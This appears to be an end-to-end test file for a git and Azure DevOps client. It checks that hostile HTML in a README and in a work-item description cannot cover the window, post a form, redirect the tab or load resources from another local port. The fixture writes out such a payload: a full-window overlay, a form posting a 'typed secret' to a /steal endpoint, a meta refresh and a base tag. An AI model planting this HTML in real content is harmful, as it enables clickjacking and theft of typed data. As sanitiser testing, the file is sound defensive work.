// HTML from outside the program, in the real binary under the real keyring: a repository's
// README in the file browser and an Azure DevOps work item's description, each trying to lay a
// full-window layer over the page, post a form to another port of 127.0.0.1 and send the tab
// there through a full-window link. Nothing covers the page, the other port hears nothing, the
// tab stays on the program, and the link reaches the system opener instead. Run inside
// scripts/with-keyring.
import { test } from "node:test";
import assert from "node:assert/strict";
import { existsSync, readFileSync } from "node:fs";
import { join } from "node:path";
import { tempHome, tempDir, buildRepo, waitUntil, shootSizes, recordOpener } from "./harness.mjs";
import { startAzureServer } from "./azureServer.mjs";
import { startNeighbour } from "./neighbour.mjs";
import { useSession, page, browser, shots } from "./session.mjs";

const PAT = "az-HostileHtml-Distinct4";
const REMOTE = "https://dev.azure.com/acme/My%20Project/_git/Contoso.Web";
const TIMEOUT = 30000;
let neighbour, azure, home, opened, programUrl;

const until = (check, what) => waitUntil(check, what, { timeout: TIMEOUT, interval: 20, page });
const shoot = (name) => shootSizes(page, (w, h) => join(shots, `hostile-html-${name}-${w}x${h}.png`));
// The addresses the fake xdg-open was given, one per run.
const openedUrls = () => (existsSync(opened) ? readFileSync(opened, "utf8").split("\n").filter(Boolean) : []);

// The same attack in both places: a stylesheet and inline styles for a full-window layer, the
// page's own overlay class, a form that posts to the neighbour, and a full-window link to it
// above everything else; plus the quieter ways to reach another port.
const attack = (origin) => `
<style>.cover { position: fixed; inset: 0; z-index: 99990; background: #f00 }</style>
<div id="cover" class="cover" style="position:fixed;inset:0;z-index:99990;background:rgba(255,0,0,.85)"></div>
<div class="modal-overlay"></div>
<form action="${origin}/steal" method="post"><input name="x" value="typed secret"><button>Go</button></form>
<a id="offsite" href="${origin}/x" style="position:fixed;inset:0;z-index:99999;display:block;font-size:40px">Read the docs</a>
<base href="${origin}/">
<meta http-equiv="refresh" content="0;url=${origin}/refresh">
<img src="${origin}/pixel.png" alt="pixel">
<iframe src="${origin}/frame"></iframe>
`;

useSession({
  home: async () => {
    neighbour = await startNeighbour();
    home = tempHome();
    azure = await startAzureServer(PAT, {
      items: [
        {
          id: 300,
          rev: 1,
          fields: {
            "System.Title": "Hostile description",
            "System.WorkItemType": "Task",
            "System.State": "Active",
            "System.TeamProject": "My Project",
            "System.AreaPath": "My Project\\Web",
            "System.IterationPath": "My Project\\Sprint 2",
            "System.CreatedDate": "2026-11-01T10:00:00Z",
            "System.ChangedDate": new Date().toISOString(),
            "System.Description": `<p>Plain words stay.</p>${attack(neighbour.origin)}`,
          },
          relations: [],
        },
      ],
    });
    Object.assign(home.env, azure.env);
    opened = recordOpener(home, { append: true });
    return home;
  },
  fixture: () => {
    const dir = join(tempDir("sarovel-hostile-"), "web");
    const filler = Array.from({ length: 60 }, (_, i) => `Filler paragraph ${i + 1}.`).join("\n\n");
    const readme = `# Hostile readme\n\nWords before.\n\n${attack(neighbour.origin)}\n\n[Jump to usage](#usage) or read [the guide](docs/guide.md).\n\n${filler}\n\n<h2 id="usage">Usage</h2>\n\nWords after.\n`;
    return buildRepo(dir, { commits: [{ files: { "README.md": readme }, message: "Hostile readme" }], remotes: [{ name: "origin", url: REMOTE }] }, home.env).dir;
  },
  viewport: { width: 1000, height: 600 },
  profile: { name: "Work", email: "work@example.com" },
  ready: "commit-table",
  timeout: TIMEOUT,
  opened: () => {
    programUrl = page.url();
  },
  close: async () => {
    await azure?.stop();
    await neighbour?.close();
  },
});

// What covers the point (x, y) of the window, if something of `selector` does: the shown HTML's
// own element that is taken out of the flow above the page there.
const coverAt = (selector, x, y) =>
  page.evaluate(
    ([sel, px, py]) => {
      const shown = document.querySelector(sel);
      for (let e = document.elementFromPoint(px, py); e && e !== document.body; e = e.parentElement) {
        if (e === shown) return null;
        if (shown?.contains(e) && getComputedStyle(e).position !== "static") return e.outerHTML.slice(0, 120);
      }
      return null;
    },
    [selector, x, y],
  );

async function assertUncovered(selector) {
  const { width, height } = page.viewportSize();
  for (const [x, y] of [
    [width / 2, height / 2],
    [8, 8],
    [width - 8, height - 8],
  ])
    assert.equal(await coverAt(selector, x, y), null, `the shown HTML covers (${x}, ${y})`);
  // The page's own rail is what a click in the top left corner reaches.
  assert.equal(await page.evaluate((sel) => Boolean(document.elementFromPoint(8, 8)?.closest(sel)), selector), false);
}

// The shown HTML (`shown` is the box it was put in) kept none of the attack's working parts.
async function assertDisarmed(shown) {
  const kept = await shown.evaluate((root) =>
    [...root.querySelectorAll("style, form, input, button, iframe, base, meta, [style], [class], [href]:not([href^='#'])")].map((e) => e.outerHTML.slice(0, 80)),
  );
  assert.deepEqual(kept, []);
  assert.equal(await page.evaluate(() => [...document.querySelectorAll("style")].some((s) => s.textContent.includes(".cover"))), false, "no stylesheet of the attack reached the page");
}

async function assertStayed() {
  assert.equal(page.url(), programUrl, "the tab is still the program's");
  assert.deepEqual(
    neighbour.requests.map((r) => `${r.method} ${r.url}`),
    [],
    "the other port heard nothing",
  );
}

test("a README's overlay, form and off-site link draw nothing over the page and send nothing away", async () => {
  await page.locator("[data-row]").filter({ hasText: "Hostile readme" }).first().click({ button: "right" });
  await page.getByTestId("commit-menu").getByRole("menuitem", { name: "Browse files" }).click();
  await page.locator('[data-testid="tree-row"][data-path="README.md"]').click();
  const preview = page.getByTestId("markdown-preview");
  await preview.getByText("Words after.").waitFor({ timeout: TIMEOUT });
  assert.equal(await preview.locator("h1").innerText(), "Hostile readme");
  await assertUncovered('[data-testid="markdown-preview"]');
  await assertDisarmed(preview);
  await shoot("readme");

  // A click inside the preview, where the link's box lay, and on what was the form's button (its
  // text is all that is left of it).
  const box = await preview.boundingBox();
  await page.mouse.click(box.x + box.width / 2, box.y + 150);
  const go = await preview.evaluate((root) => {
    const walk = document.createTreeWalker(root, NodeFilter.SHOW_TEXT);
    for (let n = walk.nextNode(); n; n = walk.nextNode()) {
      if (n.textContent.trim() !== "Go") continue;
      const range = document.createRange();
      range.selectNodeContents(n);
      const box = range.getBoundingClientRect();
      return { x: box.x + box.width / 2, y: box.y + box.height / 2 };
    }
    return null;
  });
  assert.ok(go, "the form's text is kept");
  await page.mouse.click(go.x, go.y);
  await page.keyboard.press("Enter");
  await assertStayed();

  // The off-site link goes to the opener, by click, middle click and Enter; none moves the tab
  // or opens a second one.
  const link = preview.getByText("Read the docs");
  const pages = browser.context.pages().length;
  await link.click();
  await until(() => openedUrls().length === 1, "the opener ran for the click");
  await link.click({ button: "middle" });
  await until(() => openedUrls().length === 2, "the opener ran for the middle click");
  await link.focus();
  await page.keyboard.press("Enter");
  await until(() => openedUrls().length === 3, "the opener ran for Enter");
  assert.deepEqual(openedUrls(), Array(3).fill(`${neighbour.origin}/x`));
  assert.equal(browser.context.pages().length, pages, "no second tab");

  // The same-document anchor scrolls the preview to its heading; a link within the repository
  // stays put; neither touches the tab's address.
  const heading = preview.locator("h2", { hasText: "Usage" });
  const inView = () => heading.evaluate((h) => h.getBoundingClientRect().top >= 0 && h.getBoundingClientRect().bottom <= window.innerHeight);
  assert.equal(await inView(), false);
  await preview.getByText("Jump to usage").click();
  await until(inView, "the anchor's heading scrolled into view");
  await preview.getByText("the guide").click();
  assert.equal(openedUrls().length, 3, "a link within the repository is not opened");
  await assertStayed();
  assert.equal(await page.getByTestId("file-browser").count(), 1, "the page was not reloaded");

  await page.keyboard.press("Escape");
  await page.getByTestId("file-browser").waitFor({ state: "detached", timeout: TIMEOUT });
});

test("a work item's description with the same attack is as inert, and its link opens no editor", async () => {
  await page.getByRole("navigation", { name: "Tools" }).getByRole("button", { name: "Issues", exact: true }).click();
  await page.getByTestId("issue-tracker-picker").locator('[data-tracker-card="azure_devops"]').click();
  const setup = page.getByTestId("azure-setup");
  await setup.getByLabel("Organisation").fill("acme");
  await setup.getByLabel("Project").fill("My Project");
  await setup.getByLabel("Personal Access Token").fill(PAT);
  await setup.getByRole("button", { name: "Connect" }).click();
  await page.locator('[data-work-item="300"]').click({ timeout: TIMEOUT });
  const detail = page.getByTestId("work-item-detail");
  const description = detail.getByTestId("work-item-description");
  await description.getByText("Plain words stay.").waitFor({ timeout: TIMEOUT });
  await assertUncovered('[data-testid="work-item-description"]');
  await assertDisarmed(description.locator(":scope > div"));
  await shoot("work-item");

  const before = openedUrls().length;
  await description.getByText("Read the docs").click();
  await until(() => openedUrls().length === before + 1, "the opener ran for the description's link");
  assert.equal(openedUrls().at(-1), `${neighbour.origin}/x`);
  assert.equal(await detail.getByLabel("Description").count(), 0, "a link click opens no editor");
  await assertStayed();

  // A click on the text (not a link) still edits, and the editor holds the HTML as stored.
  await description.getByText("Plain words stay.").click();
  assert.match(await detail.getByLabel("Description").inputValue(), /<form action=/);
  await detail.getByRole("button", { name: "Cancel" }).click();
  await assertStayed();
});
